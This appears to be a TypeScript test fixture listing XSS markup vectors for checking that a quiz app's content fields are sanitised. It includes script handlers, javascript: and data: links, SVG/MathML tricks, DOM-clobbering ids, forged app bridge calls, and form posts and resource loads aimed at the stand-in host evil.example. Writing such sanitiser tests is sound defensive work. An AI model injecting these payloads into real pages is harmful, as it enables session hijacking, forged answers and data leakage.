// Markup an attacker would put into a shown field, the way the content server
// would pass it on. Every vector, if anything in it ran, would leave a mark:
// the page-wide `__pwned` (in the page or in its parent), a bridge call with
// the text "forged", a request to evil.example, or the page gone elsewhere.
// The browser tests and the generated-input run both take these.

export const EVIL = "https://evil.example";

export const ATTACK_VECTORS: { name: string; markup: string }[] = [
  { name: "handler on a broken picture", markup: `<img src=x onerror="window.__pwned=1;app.toJson();app.goDetails('forged','forged')">` },
  { name: "handler forging an error report", markup: `<img src=x onerror="app.addQuestionTitleBtns(1,'forged','')">` },
  { name: "handler choosing an answer", markup: `<img src=x onerror="app.userDoAnswer('forged-answer');app.submitSingleAnswer('forged')">` },
  { name: "frame reaching its parent", markup: `<iframe srcdoc="<script>parent.__pwned=1;parent.app.toJson()</script>"></iframe>` },
  { name: "script element", markup: `<script>window.__pwned=1</script>` },
  { name: "javascript: link", markup: `<a href="javascript:window.__pwned=1" class="fmt-link">点此</a>` },
  { name: "vbscript: and data: links", markup: `<a href="vbscript:msgbox(1)">v</a><a href="data:text/html,<script>parent.__pwned=1</script>">d</a>` },
  { name: "refresh to another host", markup: `<meta http-equiv="refresh" content="0;url=${EVIL}/moved">` },
  { name: "form posting out", markup: `<form action="${EVIL}/post" method="post"><input name="q" value="1" type="submit"></form>` },
  { name: "base moving relative addresses", markup: `<base href="${EVIL}/">` },
  { name: "style sheet, import and font from outside", markup: `<link rel="stylesheet" href="${EVIL}/s.css"><style>@import url(${EVIL}/i.css);@font-face{font-family:x;src:url(${EVIL}/f.woff)}</style>` },
  { name: "tracker picture and video poster", markup: `<img src="${EVIL}/t.gif"><video poster="${EVIL}/p.jpg"></video>` },
  { name: "fetching style attribute", markup: `<span style="color:red;background:url(${EVIL}/b.png)">红</span>` },
  { name: "object and embed", markup: `<object data="${EVIL}/o.swf"></object><embed src="${EVIL}/e.swf">` },
  { name: "handler in SVG and MathML", markup: `<svg><script>window.__pwned=1</script><a><animate attributeName=href values=javascript:window.__pwned=1 /></a></svg><math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>` },
  { name: "picture input and data: page", markup: `<input type="image" src="${EVIL}/i.png"><img src="data:text/html,<script>parent.__pwned=1</script>">` },
  { name: "element named as the CMS flag", markup: `<a id="nolmarCmsFlag">x</a><img name="nolmarCmsFlag" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">` },
  { name: "element taking the correct-answer id", markup: `<span id="okAnswersLabel">forged</span><div id="question_title">forged</div><div id="zdlist"></div>` },
  { name: "handler on a tip link", markup: `<a type="lo" loarray="1" onclick="window.__pwned=1">知识点</a>` },
];

/** Every vector in one text, for fields that should be tried with all of them at once. */
export const ALL_VECTORS = ATTACK_VECTORS.map((v) => v.markup).join("");
